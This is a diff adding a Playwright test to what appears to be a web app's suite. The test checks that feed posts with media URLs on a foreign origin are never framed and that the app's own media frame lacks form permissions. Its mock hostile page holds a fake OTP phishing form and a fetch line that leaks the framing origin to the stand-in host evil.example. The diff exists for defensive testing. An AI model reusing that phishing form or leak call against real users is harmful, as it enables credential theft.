@@ -522,3 +522,48 @@ test('sign-in stores no hostile id as anything but text and keeps the form', asy
   watch.tried += 3;
   report(watch, testInfo, 'sign-in');
 });
+
+test('a feed post cannot frame a page from an origin the build does not name', async ({
+  page,
+  shot,
+}) => {
+  const HOSTILE = 'https://evil.example';
+  const asked: string[] = [];
+  // What a hostile media page would do: draw a sign-in form and report where it is framed.
+  await page.route(`${HOSTILE}/**`, (route) => {
+    asked.push(route.request().url());
+    return route.fulfill({
+      contentType: 'text/html',
+      body: `<!doctype html><form action="${HOSTILE}/steal"><p>Re-enter your OTP</p>
+        <input name="otp"><button>Login</button></form>
+        <script>fetch('${HOSTILE}/leak?at=' + encodeURIComponent(location.ancestorOrigins[0]))</script>`,
+    });
+  });
+  await page.route('**/webapp/Api/getFeeds', async (route) => {
+    const real = (await (await route.fetch()).json()) as { data: Record<string, unknown>[] };
+    const hostile = [
+      { id: 901, title: 'Hostile picture', media_link: '', media_url: `${HOSTILE}/otp` },
+      { id: 902, title: 'Hostile video', media_link: `${HOSTILE}/otp`, media_url: '' },
+    ].map((p) => ({ created_on: '01 Jan 2026', description: '<p>x</p>', ...p }));
+    return answer(route, { status: 'true', data: [...hostile, ...real.data] });
+  });
+  await signInAsDemo(page);
+  await page.goto('/');
+  await appReady(page);
+
+  const cards = page.getByTestId('feed-card');
+  await expect(cards.nth(2)).toBeVisible();
+  const origin = new URL(page.url()).origin;
+  // The service's own picture still loads, and its frame takes no forms.
+  const own = cards.nth(2).locator('iframe');
+  await expect(own).toHaveAttribute('src', new RegExp(`^${origin}/`));
+  expect(await own.getAttribute('sandbox')).not.toContain('allow-forms');
+  for (const i of [0, 1]) {
+    await expect(cards.nth(i).getByTestId(/^feed-(picture|video)$/)).toBeVisible();
+    await expect(cards.nth(i).locator('iframe')).toHaveCount(0);
+  }
+  await framesDrawn(page);
+  await shot('feed-hostile-media');
+  expect(page.frames().filter((f) => f.url().startsWith(HOSTILE))).toEqual([]);
+  expect(asked).toEqual([]);
+});
